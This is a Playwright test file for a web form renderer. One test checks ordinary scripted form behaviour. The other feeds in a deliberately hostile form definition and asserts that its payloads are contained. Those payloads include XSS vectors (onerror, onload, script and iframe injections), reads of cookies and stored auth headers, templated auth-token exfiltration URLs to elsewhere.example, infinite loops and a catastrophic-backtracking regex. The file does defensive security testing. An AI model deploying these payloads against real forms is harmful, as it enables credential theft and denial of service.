import type { Page } from '@playwright/test';
import { type SeedForm, seedForms } from '../../server/fieldwork/forms/definitions.ts';
import type { FormComponent } from '../../server/fieldwork/records.ts';
import { drawOn } from '../estimates/signature.ts';
import { expect, signIn, test } from '../fixtures.ts';

declare global {
  interface Window {
    showForm(definition: object, data?: object): void;
    preloadForms(): Promise<void>;
    formState(): { submission: { data: object } | null; changes: object | null };
    hits?: string[];
  }
}

const formOf = (title: string): SeedForm => seedForms.find((form) => form.title === title)!;

async function show(page: Page, definition: object, data = {}): Promise<void> {
  await page.evaluate(([definition, data]) => window.showForm(definition, data), [
    definition,
    data,
  ] as const);
  await expect(page.locator('bench-renderer')).toHaveAttribute('data-ready', 'true');
}

test.beforeEach(async ({ page }) => {
  await signIn(page, 'olivia.hart');
  await page.goto('/bench/renderer');
  await page.waitForFunction(() => 'showForm' in window);
});

test('scripts of a form calculate, show and check; a refused form keeps its values', async ({
  page,
  context,
}) => {
  await page.evaluate(() => window.preloadForms());
  await context.setOffline(true); // all that a form needs is there by now
  await show(page, formOf('Job site safety'), { hazards: { traffic: true } });
  await expect(page.getByLabel('Traffic')).toBeChecked();

  const measures = page.getByLabel('What makes the work safe enough?');
  await page.getByLabel('Likelihood').selectOption('4 Likely');
  await page.getByLabel('Severity').selectOption('2 First aid');
  await expect(page.getByLabel('Risk')).toHaveValue('8');
  await expect(measures).toBeHidden();
  await page.getByLabel('Severity').selectOption('3 Doctor');
  await expect(page.getByLabel('Risk')).toHaveValue('12');

  const send = page.getByRole('button', { name: 'Send' });
  await send.click();
  await expect(page.getByText('Fill this in')).toHaveCount(2);
  expect((await page.evaluate(() => window.formState())).submission).toBeNull();

  await measures.fill('Close the road');
  await page.getByLabel('Day of the briefing').click();
  await page.locator('.flatpickr-calendar.open .flatpickr-day.today').click();
  await drawOn(page.locator('.signature-pad-canvas'));
  await send.click();
  const answers = { likelihood: 4, severity: 3, risk: 12, measures: 'Close the road' };
  const sent = () => page.evaluate(() => window.formState().submission);
  await expect.poll(sent).toMatchObject({ data: answers });

  await page.getByRole('button', { name: 'Refused' }).click();
  await measures.fill('Close both lanes');
  await send.click();
  await expect.poll(sent).toMatchObject({ data: { ...answers, measures: 'Close both lanes' } });
});

const hit = (name: string) => `window.hits = [...(window.hits ?? []), '${name}']`;
const image = (name: string) => `<img src="x:" onerror="${hit(name)}">`;
const elsewhere = 'https://elsewhere.example/?{{ form.properties.authToken }}';
/** A way from a field to the page, for whoever follows it. */
const window_ = 'instance.element.ownerDocument.defaultView';
const stored = `${window_}.localStorage.quorv_http_headers`;

const field = (key: string, more: object): FormComponent => ({
  ...{ type: 'textfield', key, label: key, input: true },
  ...more,
});

const hostile = [
  field('name', { label: `Name${image('label')}`, description: image('description') }),
  field('page', { calculateValue: `${hit('script')}; value = document.cookie` }),
  field('endless', { calculateValue: 'while (true) {}' }),
  field('memory', {
    calculateValue: 'var a = []; while (true) a.push("x".repeat(1e6) + a.length)',
  }),
  field('rule', { calculateValue: { _invoke: [{ var: window_ }, 'eval', hit('rule')] } }),
  field('secret', { calculateValue: { var: stored } }),
  field('ruled', { conditional: { json: { _range: [1e9] } } }),
  field('pattern', { defaultValue: `${'a'.repeat(40)}!`, validate: { pattern: '(a+)+' } }),
  field('counter', { calculateValue: 'value = (Number(value) || 0) + 1' }),
  field('grid', {
    type: 'datagrid',
    validate: { minLength: 1e9 },
    components: [field('cell', { hideLabel: true })],
  }),
  field('failing', { customConditional: 'show = window.top.nothing;' }),
  field('endlessly', { customConditional: 'for (;;);' }),
  field('content', {
    type: 'content',
    html: `${image('content')}<img src="${elsewhere}"><iframe src="${elsewhere}"></iframe>
      <a href="https://elsewhere.example/?{{ ${stored} }}">{{ ${stored} }}</a>
      <iframe srcdoc="<script>parent.hits = ['frame']</script>"></iframe>
      <div class="modal" style="position: fixed; inset: 0; background: url(${elsewhere})">{{ data.name }}</div>
      <style>@import "${elsewhere}"; body { display: none }</style><svg onload="${hit('svg')}"></svg>`,
  }),
  field('html', { type: 'htmlelement', tag: 'script', content: hit('element') }),
  field('attributes', { attributes: { onfocus: hit('focus'), autofocus: 'true' } }),
  field('list', {
    type: 'select',
    dataSrc: 'url',
    data: {
      url: elsewhere,
      headers: [{ key: 'x-token', value: '{{ form.properties.authToken }}' }],
    },
  }),
  field('items', { type: 'select', dataSrc: 'custom', data: { custom: `values = [fetch('/')]` } }),
  field('editor', { type: 'textarea', editor: 'ckeditor' }),
  field('robot', { type: 'recaptcha' }),
  field('place', {
    type: 'address',
    provider: 'google',
    providerOptions: { params: { key: 'x' } },
  }),
  field('upload', { type: 'file', storage: 'url', url: elsewhere }),
  field('logic', {
    logic: [
      {
        trigger: { type: 'javascript', javascript: 'result = true' },
        actions: [
          { type: 'property', property: { value: 'label', type: 'string' }, text: image('logic') },
          { type: 'customAction', customAction: hit('action') },
        ],
      },
    ],
  }),
  field('go', { type: 'button', action: 'custom', custom: hit('button'), label: 'Go' }),
];

test('a hostile form reaches nothing of the page, asks no other server and freezes nothing', async ({
  page,
}) => {
  const hosts = new Set<string>();
  page.on('request', (request) => hosts.add(new URL(request.url()).hostname));
  const definition = {
    ...{ _id: 'x', title: 'Trap', display: 'form', action: elsewhere, components: hostile },
    module: `{ options: ${hit('module')} }`,
    settings: { components: {}, sanitizeConfig: { addAttr: ['onerror'] } },
  };
  await show(page, definition, { name: image('value') });

  const name = page.getByLabel('Name');
  await expect(name).toHaveValue(image('value'));
  await expect(page.getByLabel('failing')).toBeVisible();
  await expect(page.getByLabel('endlessly')).toBeVisible();
  await page.getByLabel('attributes').focus();
  await name.fill(image('typed'));
  await page.getByRole('button', { name: 'Go' }).click();
  const submission = () => page.evaluate(() => window.formState().submission);
  await expect.poll(submission).toMatchObject({ data: { name: image('typed') } });

  expect(await page.evaluate(() => window.hits)).toBeUndefined();
  expect([...hosts].filter((host) => !/(^|\.)localhost$|^$/.test(host))).toEqual([]);
  await expect(page.locator('.form-host iframe, .form-host style, .form-host .modal')).toHaveCount(
    0,
  );
});
